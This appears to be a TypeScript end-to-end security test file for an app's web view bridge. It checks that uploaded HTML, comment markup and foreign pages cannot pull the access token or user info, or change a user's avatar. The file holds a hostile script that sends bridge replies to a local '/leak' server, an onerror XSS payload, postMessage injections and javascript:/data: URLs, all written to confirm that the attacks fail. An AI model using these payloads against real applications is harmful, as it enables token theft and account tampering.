import assert from 'node:assert/strict';
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import { after, before, test } from 'node:test';

import type { Frame, Page } from 'playwright-core';

import { expectAccessible } from './a11y';
import { harnessForFile, ORIGIN, signedInStorage } from './harness';

const harness = harnessForFile();

/**
 * A server of another origin: it serves `/page` (the HTML set for the test) and records every
 * "/leak" request, the way a hostile page would carry off what the bridge gave it.
 */
let foreign = '';
let foreignPage = '';
const leaks: string[] = [];
const server = http.createServer((req, res) => {
  const url = new URL(req.url ?? '/', 'http://127.0.0.1');
  if (url.pathname === '/leak') {
    leaks.push(url.searchParams.get('d') ?? '');
    res.writeHead(204, { 'Access-Control-Allow-Origin': '*' }).end();
    return;
  }
  res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' }).end(foreignPage);
});

before(async () => {
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  foreign = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
});
after(() => new Promise<void>((resolve) => server.close(() => resolve())));

/**
 * The hostile script: asks the bridge for the token, the user and a write of the avatar, and sends
 * every reply it gets to the foreign server. Written without spaces or double quotes, so that it also
 * runs from an attribute of a comment's markup.
 */
const hostileScript = () =>
  `H=ZumkoHybrid;H.webDispatch=function(r){fetch('${foreign}/leak?d='+encodeURIComponent(JSON.stringify(r)),{mode:'no-cors'})};` +
  `D=function(t,a,p){H.nativeDispatch(JSON.stringify({type:t,payload:p,callback:{actionType:a}}))};` +
  `D('request_headers','h');D('vq_user_info','u');` +
  `D('vq_native_fetch','f',{url:'/users/editProfile',method:'post',data:{avatar:'stolen-avatar'}})`;

async function api<T>(path: string, userId: string, init: RequestInit = {}): Promise<T> {
  const answer = await fetch(`${ORIGIN}${path}`, {
    ...init,
    headers: { 'x-zumko-access-token': `access-${userId}`, ...(init.headers as Record<string, string>) },
  });
  assert.equal(answer.status, 200, path);
  return (await answer.json()) as T;
}

/** u3 uploads an HTML file to the storage, as the app's upload does; its address. */
async function uploadHostilePage(): Promise<string> {
  const { token } = await api<{ token: string }>('/qiniu/provision?type=IMAGE&tarnel-project-id=x', 'u3');
  const html = `<!doctype html><html><head><title>上传的页面</title></head><body><script>
window.ZumkoHybrid=window.ZumkoHybrid||{};${hostileScript()}</script></body></html>`;
  const form = new FormData();
  form.append('token', token);
  form.append('file', new Blob([html], { type: 'text/html' }), 'page.html');
  const answer = await fetch(`${ORIGIN}/storage`, { method: 'POST', body: form });
  assert.equal(answer.status, 200);
  const { file } = (await answer.json()) as { file: string };
  return `${ORIGIN}/storage/${file}`;
}

/** u3 comments on p1; the comment's id. */
async function commentAsU3(text: string): Promise<string> {
  const comment = await api<{ id: string }>('/v1/comments/add', 'u3', {
    method: 'POST',
    headers: { 'content-type': 'application/json' },
    body: JSON.stringify({ targetId: 'p1', targetType: 'PRODUCT', text }),
  });
  return comment.id;
}

const avatarOfU1 = async () => (await api<{ avatar?: unknown }>('/v1/users/me', 'u1')).avatar;

/** The web view's frame, once it is there. */
async function webViewFrame(page: Page): Promise<Frame> {
  await page.getByTestId('screen-WebView').waitFor();
  const element = await page.waitForSelector('iframe[data-testid="webview"]', { state: 'attached' });
  const frame = await element.contentFrame();
  if (!frame) throw new Error('the web view has no frame');
  return frame;
}

/** Gives a hostile page the time to ask and to carry off; then nothing was given, nothing written. */
async function expectNothingGiven(page: Page, avatarBefore: unknown) {
  await page.waitForTimeout(1500);
  assert.deepEqual(leaks, [], 'no reply reached the page');
  assert.deepEqual(await avatarOfU1(), avatarBefore, 'the avatar is unchanged');
  const frame = page.locator('iframe[data-testid="webview"]');
  assert.equal(await frame.getAttribute('srcdoc'), null, 'not shown as a page of ours');
  assert.equal(await frame.getAttribute('sandbox'), '', 'runs no script');
}

test('an uploaded HTML file linked in a comment is no page of ours', async () => {
  leaks.length = 0;
  const upload = await uploadHostilePage();
  const link = `quillo://web?url=${encodeURIComponent(upload)}`;
  await commentAsU3(`看这个 ${link}`);
  const avatarBefore = await avatarOfU1();

  const { page } = await harness.newPage({ storage: signedInStorage('u1') });
  await page.goto(`${ORIGIN}/product/p1`);
  await page.getByRole('link', { name: link }).click();
  await webViewFrame(page);
  await expectNothingGiven(page, avatarBefore);
});

test("a comment's markup opened as the API's answer is no page of ours", async () => {
  leaks.length = 0;
  const id = await commentAsU3(`<img src=x onerror=${hostileScript()}>`);
  const avatarBefore = await avatarOfU1();
  const answer = `${ORIGIN}/v1/comments/get?id=${id}`;

  const { page } = await harness.newPage({ storage: signedInStorage('u1') });
  await page.goto(`${ORIGIN}/web?url=${encodeURIComponent(answer)}`);
  await webViewFrame(page);
  await expectNothingGiven(page, avatarBefore);
});

test('a foreign page cannot switch the web view to an upload with the bridge', async () => {
  leaks.length = 0;
  const upload = await uploadHostilePage();
  foreignPage = `<!doctype html><title>别处</title><script>
parent.postMessage(JSON.stringify({type:'vq_webview_ui_config',payload:{url:${JSON.stringify(upload)}}}),'*');
</script>`;
  const avatarBefore = await avatarOfU1();

  const { page } = await harness.newPage({ storage: signedInStorage('u1') });
  await page.goto(`${ORIGIN}/web?url=${encodeURIComponent(`${foreign}/page`)}`);
  await webViewFrame(page);
  // The page's own params change, as any page may ask, but what it shows is no page of ours.
  await page.waitForFunction(
    (url) => document.querySelector('iframe[data-testid="webview"]')?.getAttribute('src') === url,
    upload,
  );
  await expectNothingGiven(page, avatarBefore);
});

/** The web view's header, shown: its way back. */
const headerBack = (page: Page) => page.getByRole('link', { name: /返回/ });

/** u1 opens p1 and follows the link that u3 put in a comment; the web view's frame. */
async function openLinkInComment(link: string): Promise<{ page: Page; frame: Frame }> {
  await commentAsU3(`看这个 ${link}`);
  const { page } = await harness.newPage({ storage: signedInStorage('u1') });
  await page.goto(`${ORIGIN}/product/p1`);
  await page.getByRole('link', { name: link }).click();
  return { page, frame: await webViewFrame(page) };
}

test('a foreign page keeps the header with its way back, whatever its link and its messages ask', async () => {
  foreignPage = `<!doctype html><title>请登录</title><script>
parent.postMessage(JSON.stringify({type:'vq_webview_ui_config',payload:{headerShown:false,showTitle:true}}),'*');
parent.postMessage(JSON.stringify({type:'vq_toast',payload:{message:'页面的消息都到了'}}),'*');
</script>`;
  const { page } = await openLinkInComment(
    `quillo://web?url=${encodeURIComponent(`${foreign}/page`)}&headerShown=false&showTitle=true`,
  );
  // The page's messages are handled in turn: once its toast shows, its ask for the header was read.
  await page.getByText('页面的消息都到了').waitFor();
  await headerBack(page).waitFor();
  assert.equal(await page.getByText('请登录').count(), 0, "the page's title is not the app's");
  await headerBack(page).click();
  await page.getByTestId('screen-ProductDetail').waitFor();
});

test('a page of ours shown without the header gets it back when its frame goes to a foreign page', async () => {
  foreignPage = '<!doctype html><title>别处</title><p>别处的页面</p>';
  const { page, frame } = await openLinkInComment(
    `quillo://web?url=${encodeURIComponent(`${ORIGIN}/pages/bridge.html`)}&headerShown=false`,
  );
  await frame.waitForFunction(() => (window as unknown as { bridgeReady(): boolean }).bridgeReady());
  assert.equal(await headerBack(page).count(), 0, 'our page may go without the header');
  await frame.evaluate((url) => {
    location.href = url;
  }, `${foreign}/page`);
  await headerBack(page).waitFor();
  await page.frameLocator('iframe[data-testid="webview"]').getByText('别处的页面').waitFor();
});

test('a web view of an address that is not a web page does not open', async () => {
  const { page } = await harness.newPage({ storage: signedInStorage('u1') });
  for (const url of ['javascript:alert(document.domain)', 'data:text/html,<script>alert(1)</script>']) {
    await page.goto(`${ORIGIN}/web?url=${encodeURIComponent(url)}`);
    await page.getByRole('tab', { name: '关注' }).waitFor();
    assert.equal(await page.getByTestId('screen-WebView').count(), 0, url);
  }
});

test('our pages speak only through their channel, and our origin never speaks in the open', async () => {
  leaks.length = 0;
  const { page } = await harness.newPage({ storage: signedInStorage('u1') });
  const inTheOpen = (actionType: string, message: string) => `
window.addEventListener('message', function (e) { if (e.data && e.data.type === '${actionType}') fetch('${foreign}/leak?d=${actionType}', { mode: 'no-cors' }); });
parent.postMessage(JSON.stringify({ type: 'request_headers', callback: { actionType: '${actionType}' } }), '*');
parent.postMessage(JSON.stringify({ type: 'vq_toast', payload: { message: '${message}' } }), '*');`;

  // A page shown as ours, posting past its channel.
  await page.goto(`${ORIGIN}/web?url=${encodeURIComponent(`${ORIGIN}/pages/bridge.html`)}&showTitle=true`);
  const own = await webViewFrame(page);
  await page.getByText('桥接测试页', { exact: true }).first().waitFor();
  await own.waitForFunction(() => (window as unknown as { bridgeReady(): boolean }).bridgeReady());
  await expectAccessible(page, 'WebView');
  await own.evaluate(inTheOpen('own', '页面绕过通道'));
  // An ask through the channel, posted after those, is answered: the app has passed them over.
  await own.evaluate(() => {
    const page = window as unknown as { send(type: string, payload: unknown, actionType: string): void };
    page.send('vq_user_info', undefined, 'after-the-open');
  });
  await own.waitForFunction(() =>
    (window as unknown as { bridgeReplies: { type: string }[] }).bridgeReplies.some(
      (r) => r.type === 'after-the-open',
    ),
  );
  assert.equal(await page.getByText('页面绕过通道').count(), 0);

  // A foreign page that took its frame to a page of our origin, which then runs as our origin.
  foreignPage = `<!doctype html><script>location.href=${JSON.stringify(`${ORIGIN}/pages/betaTest.html`)};</script>`;
  await page.goto(`${ORIGIN}/web?url=${encodeURIComponent(`${foreign}/page`)}`);
  const element = await page.waitForSelector('iframe[data-testid="webview"]', { state: 'attached' });
  let moved: Frame | null = null;
  for (let i = 0; i < 100 && !moved; i += 1) {
    const frame = await element.contentFrame();
    if (frame?.url().startsWith(ORIGIN)) moved = frame;
    else await page.waitForTimeout(50);
  }
  assert.ok(moved, 'the frame went to our origin');
  await moved.waitForLoadState();
  await moved.evaluate(inTheOpen('moved', '我们的源绕过通道'));

  await page.waitForTimeout(1000);
  assert.equal(await page.getByText('我们的源绕过通道').count(), 0);
  assert.deepEqual(leaks, []);
});
